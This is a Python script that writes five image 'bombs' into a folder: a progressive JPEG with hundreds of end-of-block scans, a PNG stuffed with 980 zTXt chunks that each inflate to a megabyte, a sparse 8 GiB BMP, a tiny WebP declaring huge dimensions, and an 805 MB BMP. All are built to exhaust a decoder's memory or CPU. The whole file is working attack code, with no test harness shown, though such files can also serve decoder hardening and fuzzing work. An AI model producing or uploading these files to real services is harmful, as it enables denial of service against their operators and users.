#!/usr/bin/python3
"""Writes hostile pictures into a folder: small files whose headers or chunks
ask a decoder for far more work or memory than their pixels need.

usage: make_bombs.py <folder> [name ...]   (default: every one)

  jpeg_scans.jpg     progressive 16384 x 16384 grey, 442 scans of end-of-block runs (~640 KB)
  png_ztxt.png       64 x 64 white, 980 zTXt chunks each inflating to 1 MB (~1 MB)
  bmp_sparse.bmp     1000 x 1000 8-bit white picture in a sparse 8 GiB file
  webp_lossless.webp lossless 16383 x 16383 white, 38 bytes
  bmp_24bit.bmp      a real 16384 x 16384 24-bit white picture (805 MB on disk)
"""
import os
import struct
import sys
import zlib


def jpeg_scans(path):
    side = 16384
    blocks = (side // 8) ** 2
    out = bytearray(b"\xff\xd8")
    out += b"\xff\xdb" + struct.pack(">H", 67) + b"\x00" + b"\x01" * 64
    out += b"\xff\xc2" + struct.pack(">HBHHB", 11, 8, side, side, 1) + b"\x01\x11\x00"
    # DC table: category 0 alone, code "0". AC table: EOB14 (runs of
    # 16384..32767 blocks) "0", EOB7 (128..255 blocks) "10".
    dc = b"\x00" + bytes([1] + [0] * 15) + b"\x00"
    ac = b"\x10" + bytes([1, 1] + [0] * 14) + b"\xe0\x70"
    for table in (dc, ac):
        out += b"\xff\xc4" + struct.pack(">H", 2 + len(table)) + table

    def sos(ss, se, ah, al):
        return b"\xff\xda" + struct.pack(">HBBBBBB", 8, 1, 1, 0x00, ss, se, ah << 4 | al)

    def entropy(bits):
        data = bytearray()
        bits += "1" * (-len(bits) % 8)
        for i in range(0, len(bits), 8):
            byte = int(bits[i:i + 8], 2)
            data.append(byte)
            if byte == 0xFF:
                data.append(0)
        return bytes(data)

    # The DC scan: one bit a block.
    out += sos(0, 0, 0, 0) + bytes(blocks // 8)
    full_runs, rest = divmod(blocks, 32767)
    assert rest == 128
    runs = entropy(("0" + format(32767 - 16384, "014b")) * full_runs + "10" + "0000000")
    # Each AC coefficient alone, first at point transform 6, then refined
    # bit by bit: a valid progression of 63 x 7 scans, all end-of-block runs.
    for k in range(1, 64):
        out += sos(k, k, 0, 6) + runs
        for al in range(5, -1, -1):
            out += sos(k, k, al + 1, al) + runs
    out += b"\xff\xd9"
    with open(path, "wb") as f:
        f.write(out)


def png_chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))


def png_ztxt(path):
    side = 64
    out = bytearray(b"\x89PNG\r\n\x1a\n")
    out += png_chunk(b"IHDR", struct.pack(">IIBBBBB", side, side, 8, 0, 0, 0, 0))
    text = zlib.compress(bytes(1000000), 9)
    for i in range(980):
        out += png_chunk(b"zTXt", b"Comment%d\x00\x00" % i + text)
    out += png_chunk(b"IDAT", zlib.compress((b"\x00" + b"\xff" * side) * side))
    out += png_chunk(b"IEND", b"")
    with open(path, "wb") as f:
        f.write(out)


def bmp_header(width, height, bits, palette):
    offset = 14 + 40 + len(palette)
    stride = (width * bits + 31) // 32 * 4
    size = offset + stride * height
    return (b"BM" + struct.pack("<IHHI", size, 0, 0, offset) +
            struct.pack("<IiiHHIIiiII", 40, width, height, 1, bits, 0, stride * height, 2835, 2835, 0, 0) +
            palette), stride


def bmp_sparse(path):
    # Index 0 is white: the rows, never written, read as zeros.
    palette = b"\xff\xff\xff\x00" + b"\x00" * (255 * 4)
    header, _ = bmp_header(1000, 1000, 8, palette)
    with open(path, "wb") as f:
        f.write(header)
        f.truncate(8 << 30)


WEBP_LOSSLESS = bytes.fromhex(
    "524946461e000000574542505650384c110000002ffebfff0f07d0fffef7bfff8188e87f0000")


def webp_lossless(path):
    with open(path, "wb") as f:
        f.write(WEBP_LOSSLESS)


def bmp_24bit(path):
    side = 16384
    header, stride = bmp_header(side, side, 24, b"")
    row = b"\xff" * stride
    with open(path, "wb") as f:
        f.write(header)
        for _ in range(side):
            f.write(row)


MAKERS = {
    "jpeg_scans.jpg": jpeg_scans,
    "png_ztxt.png": png_ztxt,
    "bmp_sparse.bmp": bmp_sparse,
    "webp_lossless.webp": webp_lossless,
    "bmp_24bit.bmp": bmp_24bit,
}


def main():
    if len(sys.argv) < 2:
        sys.exit(__doc__)
    folder = sys.argv[1]
    names = sys.argv[2:] or list(MAKERS)
    for name in names:
        MAKERS[name](os.path.join(folder, name))


if __name__ == "__main__":
    main()
